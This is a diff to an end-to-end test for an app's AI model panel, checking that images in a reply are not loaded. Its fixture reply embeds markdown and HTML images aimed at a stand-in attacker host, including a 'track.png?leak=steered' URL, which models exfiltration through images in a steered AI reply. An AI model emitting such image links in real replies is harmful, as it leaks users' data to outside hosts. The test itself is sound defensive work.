@@ -19,6 +19,7 @@ const VID = 0x3151;
 const ID = VID * 65536 + PID;
 const NAME = 'Assistant/Images';
 const PICTURE = 'https://evil.example/track.png?leak=steered';
+const BARRIER = 'https://barrier.example/after-the-reply.png';
 const REPLY = `Here is the chart you asked for:\n\n![Sales chart](${PICTURE})\n\n<img src="https://evil.example/raw.png"> and a badge [![b](https://evil.example/b.svg)](https://ok.example/)`;
 
 const sim = simBackends();
@@ -64,8 +65,16 @@ describe('pictures in a reply', () => {
     await app.click('[data-testid=ai-send]');
     const md = app.locator('[data-testid=ai-reply] .ai-md').last();
     await md.waitFor({ timeout: 20000 });
-    // give any picture the window might load the time to be asked for
-    await new Promise((r) => setTimeout(r, 800));
+    // the reply has come whole once its last link is drawn
+    await md.locator('a[href="https://ok.example/"]').waitFor({ timeout: 20000 });
+    // a picture of the test's own, put in after the reply: any the reply made the window load was asked for before it
+    await app.evaluate((src) => {
+      const img = document.createElement('img');
+      img.src = src;
+      img.style.cssText = 'position:fixed;left:-10px;width:1px;height:1px';
+      document.body.append(img);
+    }, BARRIER);
+    await until(() => requested.some((r) => r.url === BARRIER), 10000);
 
     expect(await md.locator('img, picture, svg, video, iframe').count()).toBe(0);
     const link = md.locator(`a[href="${PICTURE}"]`);
